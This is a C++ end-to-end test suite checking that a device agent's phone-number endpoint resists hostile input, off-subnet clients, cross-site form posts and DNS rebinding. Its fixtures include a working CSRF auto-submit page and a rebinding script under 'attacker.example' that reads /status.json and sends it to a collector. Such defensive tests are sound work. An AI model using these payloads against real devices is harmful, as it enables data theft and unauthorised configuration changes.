// The phone number endpoint of the running agent, called with curl as a user would.
#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>
#include <csignal>
#include <mutex>
#include <string_view>

#include <fmt/format.h>

#include "e2e/e2e_fixture.hpp"
#include "support/loopback_listener.hpp"
#include "support/net_namespace.hpp"
#include "util/exec.hpp"
#include "util/text.hpp"

using namespace testing_support;
using namespace std::chrono_literals;

namespace {

class Endpoint : public AgentWorld {};

std::string curlPhone(const std::string& number) {
  return runProgram({"curl", "-s", "--max-time", "10", "--data-urlencode", "phone_number=" + number,
                     "http://127.0.0.1:5119/update-phone"},
                    true)
      .output;
}

TEST_F(Endpoint, ANewNumberIsSavedCarriedByTheNextAlarmAndReadAtTheNextStart) {
  std::atomic<bool> sendSecond{false};
  startReceiver([&](ReceiverConnection& c) {
    c.send(exampleFrame());
    waitUntil([&] { return sendSecond.load(); }, 30s);
    c.send(exampleFrame());
  });
  AgentProcess& a = startAgent();
  ASSERT_TRUE(waitUntil([&] { return alarmPosts().size() == 1; }, 20s)) << a.console();

  // A hostile 13-byte number, a noncharacter included: it must survive the file and
  // the next start whole.
  const std::string number =
      "010-\"#: \\\xef\xbf\xbe"
      "1";
  ASSERT_EQ(number.size(), 13u);
  EXPECT_EQ(curlPhone(number), "Phone number updated successfully to " + number);
  sendSecond = true;
  ASSERT_TRUE(waitUntil([&] { return alarmPosts().size() == 2; }, 20s)) << a.console();
  EXPECT_NE(alarmPosts()[1].body.find("&callNo=010-%22%23%3A+%5C%EF%BF%BE1&"), std::string::npos)
      << alarmPosts()[1].body;
  EXPECT_EQ(a.console().find("update-phone"), std::string::npos);  // the handler prints nothing

  // The file keeps seven lines and the registered receiver address.
  std::string yaml = readFile(dir.path() / "config.yaml");
  EXPECT_EQ(countOf(yaml, "\n"), 7) << yaml;
  a.signal(SIGTERM);
  ASSERT_EQ(a.waitExit(), 0);

  AgentProcess again(dir.path());
  ASSERT_TRUE(again.waitForConsole("Getting device info...", 10s)) << again.console();
  EXPECT_NE(again.console().find("{" + number + " 127.0.0.1:20000 3 1 30 "), std::string::npos) << again.console();
  auto lookups = [&] {
    std::vector<std::string> targets;
    for (const auto& r : server.requests())
      if (r.path() == "/device") targets.push_back(r.target);
    return targets;
  };
  ASSERT_TRUE(waitUntil([&] { return lookups().size() == 2; }, 10s));
  EXPECT_EQ(lookups()[1], "/device?c=010-%22%23%3A%20%5C%EF%BF%BE1");
}

TEST_F(Endpoint, ATakenPortIsLoggedOnceAndTheRelayGoesOn) {
  int blocker = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_port = htons(5119);
  addr.sin_addr.s_addr = htonl(INADDR_ANY);
  ASSERT_EQ(::bind(blocker, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
  ASSERT_EQ(::listen(blocker, 1), 0);

  startReceiver([](ReceiverConnection& c) { c.send(exampleFrame()); });
  AgentProcess& a = startAgent();
  ASSERT_TRUE(waitUntil([&] { return alarmPosts().size() == 1; }, 20s)) << a.console();
  EXPECT_EQ(countOf(a.console(), "ERROR: HTTP server error: "), 1) << a.console();
  EXPECT_EQ(countOf(logText(), " ERROR: HTTP server error: "), 1);
  ::close(blocker);
}

std::vector<std::string> curlArgs(const std::string& number, const std::string& host) {
  return {"curl",
          "-s",
          "-i",
          "--max-time",
          "10",
          "--data-urlencode",
          "phone_number=" + number,
          "http://" + host + ":5119/update-phone"};
}

// The board's eth0 gets 10.20.30.40/24 from the registration. A client on that
// subnet (a namespace joined by eth0's veth) may change the number; one behind it,
// reached through that namespace as a router, may not.
TEST_F(Endpoint, OnlyTheBoardsOwnSubnetMayChangeTheNumber) {
  startReceiver([](ReceiverConnection&) {});
  AgentProcess& a = startAgent();
  ASSERT_TRUE(a.waitForConsole("Connected to server\n", 20s)) << a.console();

  NetNamespace router, far;
  ASSERT_TRUE(router.ready() && far.ready());
  const std::string failed = runAll({
      localStep({"ip", "link", "set", "peer0", "netns", router.pid()}),
      localStep({"ip", "link", "add", "r1", "type", "veth", "peer", "name", "f1"}),
      localStep({"ip", "link", "set", "r1", "netns", router.pid()}),
      localStep({"ip", "link", "set", "f1", "netns", far.pid()}),
      router.step({"ip", "addr", "add", "10.20.30.1/24", "dev", "peer0"}),
      router.step({"ip", "addr", "add", "192.168.77.1/24", "dev", "r1"}),
      router.step({"ip", "link", "set", "peer0", "up"}),
      router.step({"ip", "link", "set", "r1", "up"}),
      router.step({"sh", "-c", "echo 1 > /proc/sys/net/ipv4/ip_forward"}),
      far.step({"ip", "addr", "add", "192.168.77.2/24", "dev", "f1"}),
      far.step({"ip", "link", "set", "f1", "up"}),
      far.step({"ip", "route", "add", "default", "via", "192.168.77.1"}),
      localStep({"ip", "route", "add", "192.168.77.0/24", "via", "10.20.30.1", "dev", "eth0"}),
  });
  ASSERT_EQ(failed, "");

  ProgramRun near = router.run(curlArgs("010-7777-0001", "10.20.30.40"));
  EXPECT_NE(near.output.find("Phone number updated successfully to 010-7777-0001"), std::string::npos) << near.output;

  // Closed as it is accepted, before it could send a request or hold a slot.
  ProgramRun beyond = far.run(curlArgs("010-7777-0002", "10.20.30.40"));
  EXPECT_TRUE(beyond.error.has_value()) << beyond.output;
  EXPECT_EQ(beyond.output.find("HTTP/1.1"), std::string::npos) << beyond.output;
  EXPECT_NE(
      logText().find(" ERROR: Phone endpoint: refused a connection from 192.168.77.2: not on the board's network"),
      std::string::npos)
      << logText();
  const std::string yaml = readFile(dir.path() / "config.yaml");
  EXPECT_NE(yaml.find("010-7777-0001"), std::string::npos) << yaml;
  EXPECT_EQ(yaml.find("010-7777-0002"), std::string::npos) << yaml;
}

// Headless Chromium loads `url`, runs its scripts for up to 10 s of virtual time and
// prints the DOM; a profile of its own each time, so nothing is cached between runs.
ProgramRun headlessChromium(const std::string& url, const std::vector<std::string>& extra = {}) {
  ScopedWorkDir profile;
  std::vector<std::string> argv = {"timeout",
                                   "90",
                                   "chromium",
                                   "--headless",
                                   "--no-sandbox",
                                   "--disable-gpu",
                                   "--disable-quic",
                                   "--no-first-run",
                                   "--disable-background-networking",
                                   "--disable-component-update",
                                   "--disable-sync",
                                   "--user-data-dir=" + profile.path().string(),
                                   "--virtual-time-budget=10000",
                                   "--dump-dom"};
  argv.insert(argv.end(), extra.begin(), extra.end());
  argv.push_back(url);
  return runProgram(argv, true);
}

// A real browser on the board's network opens a page of another site (another
// address) that submits a form to the endpoint on load: the number stays.
TEST_F(Endpoint, ABrowsersCrossSiteFormChangesNothing) {
  if (::access("/usr/bin/chromium", X_OK) != 0) GTEST_SKIP() << "no chromium here (Debian package chromium)";
  FakeHttpServer site;
  site.setHandler([](const RecordedRequest&) {
    return FakeReply::make(200,
                           "<!doctype html><html><body onload=\"document.forms[0].submit()\">"
                           "<form method=\"post\" action=\"http://127.0.0.2:5119/update-phone\">"
                           "<input name=\"phone_number\" value=\"010-6666-0001\"></form></body></html>",
                           {{"Content-Type", "text/html; charset=utf-8"}});
  });
  startReceiver([](ReceiverConnection&) {});
  AgentProcess& a = startAgent();
  ASSERT_TRUE(a.waitForConsole("Connected to server\n", 20s)) << a.console();
  const std::string before = readFile(dir.path() / "config.yaml");

  ProgramRun browser = headlessChromium(site.url("/"));
  if (site.requestCount() == 0) GTEST_SKIP() << "chromium did not start here: " << browser.output;
  ASSERT_TRUE(waitUntil([&] { return logText().find("refused a cross-site request") != std::string::npos; }, 20s))
      << "the browser's form never arrived\n"
      << browser.output << "\n"
      << logText();
  EXPECT_NE(logText().find(" ERROR: Phone endpoint: refused a cross-site request from 127.0.0.1 ("), std::string::npos)
      << logText();
  EXPECT_EQ(readFile(dir.path() / "config.yaml"), before);
  EXPECT_EQ(browser.output.find("Phone number updated successfully"), std::string::npos) << browser.output;
}

// What DNS rebinding looks like to the browser: one name, one port (here
// <name>:5119), first served by the attacker's server, then by the board. The front
// stands for that name: a connection whose first request is for "/" goes to the
// attacker's site, every other one to the board's endpoint, bytes untouched.
class RebindingFront {
 public:
  explicit RebindingFront(std::uint16_t sitePort)
      : sitePort_(sitePort), listener_("rebinding front", [this](int fd) { serve(fd); }) {}
  std::uint16_t port() const { return listener_.port(); }

 private:
  void serve(int fd) {
    std::string head;
    char buffer[16 * 1024];
    while (head.find("\r\n\r\n") == std::string::npos && head.size() < sizeof buffer) {
      const ssize_t n = ::recv(fd, buffer, sizeof buffer, 0);
      if (n < 0 && errno == EINTR) continue;
      if (n <= 0) return;
      head.append(buffer, static_cast<std::size_t>(n));
    }
    const int upstream = listener_.connectOnward(head.starts_with("GET / ") ? sitePort_ : std::uint16_t{5119});
    if (upstream < 0) return;
    sendAll(upstream, head);
    relayBothWays(fd, upstream);
    listener_.close(upstream);
  }

  std::uint16_t sitePort_;
  LoopbackListener listener_;  // last: its threads use the members above
};

// A page served under a name that was rebound to the board reads /status.json, sends
// what it read to its collector and posts a new number, all as same-origin requests
// without Sec-Fetch-* marks. Under the attacker's name it gets 421 for both and
// changes nothing; under a .local name (the control: the same page, the same browser)
// it would have succeeded.
TEST_F(Endpoint, APageUnderAReboundNameReadsAndChangesNothing) {
  if (::access("/usr/bin/chromium", X_OK) != 0) GTEST_SKIP() << "no chromium here (Debian package chromium)";
  FakeHttpServer site;
  std::mutex mutex;
  std::vector<std::string> collected;
  site.setHandler([&](const RecordedRequest& r) {
    if (r.path() == "/collect") {
      std::lock_guard lock(mutex);
      collected.push_back(
          *percentDecode(r.target.substr(r.target.find("?d=") + 3), SpaceAs::Plus, BadEscape::KeepAsSent));
      return FakeReply::make(204);
    }
    if (r.path() != "/") return FakeReply::make(404);
    const std::string page = fmt::format(
        "<!doctype html><html><body>starting<script>(async () => {{\n"
        "  const out = async (p) => {{ try {{ const r = await p; return r.status + ' ' + await r.text(); }}"
        "    catch (e) {{ return 'error ' + e; }} }};\n"
        "  const read = await out(fetch('/status.json'));\n"
        "  await fetch('http://127.0.0.1:{}/collect?d=' + encodeURIComponent(read), {{mode: 'no-cors'}});\n"
        "  const posted = await out(fetch('/update-phone', {{method: 'POST', headers: {{'Content-Type':"
        "    'application/x-www-form-urlencoded'}}, body: 'phone_number=010-6666-0002'}}));\n"
        "  document.body.textContent = 'READ ' + read + ' POSTED ' + posted;\n"
        "}})();</script></body></html>",
        site.port());
    FakeReply reply = FakeReply::make(200, page, {{"Content-Type", "text/html; charset=utf-8"}});
    reply.closeAfter = true;
    return reply;
  });
  RebindingFront front(site.port());
  startReceiver([](ReceiverConnection&) {});
  AgentProcess& a = startAgent();
  ASSERT_TRUE(a.waitForConsole("Connected to server\n", 20s)) << a.console();
  const std::string before = readFile(dir.path() / "config.yaml");
  auto visit = [&](const std::string& name) {
    return headlessChromium(fmt::format("http://{}:5119/", name),
                            {fmt::format("--host-resolver-rules=MAP {} 127.0.0.1:{}", name, front.port())});
  };
  auto lastCollected = [&] {
    std::lock_guard lock(mutex);
    return collected.empty() ? std::string() : collected.back();
  };

  ProgramRun attack = visit("attacker.example");
  if (site.requestCount() == 0) GTEST_SKIP() << "chromium did not start here: " << attack.output;
  ASSERT_TRUE(waitUntil([&] { return !lastCollected().empty(); }, 10s)) << attack.output;
  EXPECT_TRUE(lastCollected().starts_with("421 ")) << lastCollected();
  EXPECT_EQ(lastCollected().find("010-1234-5678"), std::string::npos) << lastCollected();
  EXPECT_NE(attack.output.find("POSTED 421 "), std::string::npos) << attack.output;
  EXPECT_EQ(readFile(dir.path() / "config.yaml"), before);
  // The read, the post, and whatever else the browser asks for (its icon).
  EXPECT_GE(countOf(logText(),
                    " ERROR: Phone endpoint: refused a request from 127.0.0.1 for host attacker.example:5119: "
                    "not a name of the board"),
            2)
      << logText();

  ProgramRun control = visit("kelvara-board.local");
  ASSERT_TRUE(waitUntil([&] { return lastCollected().starts_with("200 "); }, 10s)) << control.output;
  EXPECT_NE(lastCollected().find("\"phone_number\":\"010-1234-5678\""), std::string::npos) << lastCollected();
  EXPECT_NE(control.output.find("POSTED 200 Phone number updated successfully to 010-6666-0002"), std::string::npos)
      << control.output;
}

}  // namespace
